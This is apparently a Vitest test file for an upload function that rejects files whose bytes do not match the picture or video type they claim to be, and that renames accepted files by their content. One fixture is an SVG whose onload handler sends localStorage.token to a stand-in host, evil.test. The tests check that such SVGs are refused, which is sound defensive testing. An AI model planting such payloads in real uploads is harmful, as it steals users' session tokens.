import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest'
import { uploadFile, UnsupportedMedia } from './upload'

const text = (s: string) => new TextEncoder().encode(s)
const PNG = new Uint8Array([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a, 0, 0, 0, 13])
const MP4 = new Uint8Array([0, 0, 0, 0x20, ...text('ftypisom'), 0, 0, 2, 0])
const SVG = text('<svg xmlns="http://www.w3.org/2000/svg" onload="fetch(`//evil.test/?`+localStorage.token)"/>')

/** A transfer that answers at once; `opened` counts the requests that were started. */
let opened = 0
let sent: FormData | undefined
class FakeRequest {
  upload = {}
  status = 200
  responseText = '{"code":0,"data":"https://oss/a"}'
  timeout = 0
  onload?: () => void
  open() {
    opened++
  }
  send(form: FormData) {
    sent = form
    queueMicrotask(() => this.onload?.())
  }
}

beforeEach(() => {
  opened = 0
  vi.stubGlobal('XMLHttpRequest', FakeRequest)
})
afterEach(() => vi.unstubAllGlobals())

describe('uploadFile', () => {
  it.each([
    ['an SVG document as a picture', 'picture', SVG, 'a.svg', 'image/svg+xml', '只能上传JPG、PNG、WebP或GIF格式的图片'],
    ['an SVG document named and typed as a PNG', 'picture', SVG, 'a.png', 'image/png', '只能上传JPG、PNG、WebP或GIF格式的图片'],
    ['a text file named as a picture', 'picture', text('plain words'), 'a.jpg', 'image/jpeg', '只能上传JPG、PNG、WebP或GIF格式的图片'],
    ['a video as a picture', 'picture', MP4, 'a.png', 'image/png', '只能上传JPG、PNG、WebP或GIF格式的图片'],
    ['a picture as a video', 'video', PNG, 'a.mp4', 'video/mp4', '视频格式不正确，建议上传MP4格式的视频'],
  ] as const)('refuses %s before sending anything', async (_label, kind, bytes, name, type, message) => {
    const failure = await uploadFile({ url: '/up', file: new File([bytes], name, { type }), kind }).catch((e: unknown) => e)
    expect(failure).toBeInstanceOf(UnsupportedMedia)
    expect((failure as Error).message).toBe(message)
    expect(opened).toBe(0)
  })

  it.each([
    ['a PNG picture named oddly', 'picture', PNG, 'photo.svg', 'photo.png'],
    ['a PNG picture named as one', 'picture', PNG, 'my.photo.png', 'my.photo.png'],
    ['an MP4 video', 'video', MP4, 'clip.mp4', 'clip.mp4'],
    ['an MP4 video without an ending', 'video', MP4, 'clip', 'clip.mp4'],
  ] as const)('sends %s under a name ending as its bytes say', async (_label, kind, bytes, name, sentName) => {
    await expect(uploadFile({ url: '/up', file: new File([bytes], name), kind })).resolves.toMatchObject({ statusCode: 200 })
    expect(opened).toBe(1)
    expect((sent!.get('file') as File).name).toBe(sentName)
  })
})
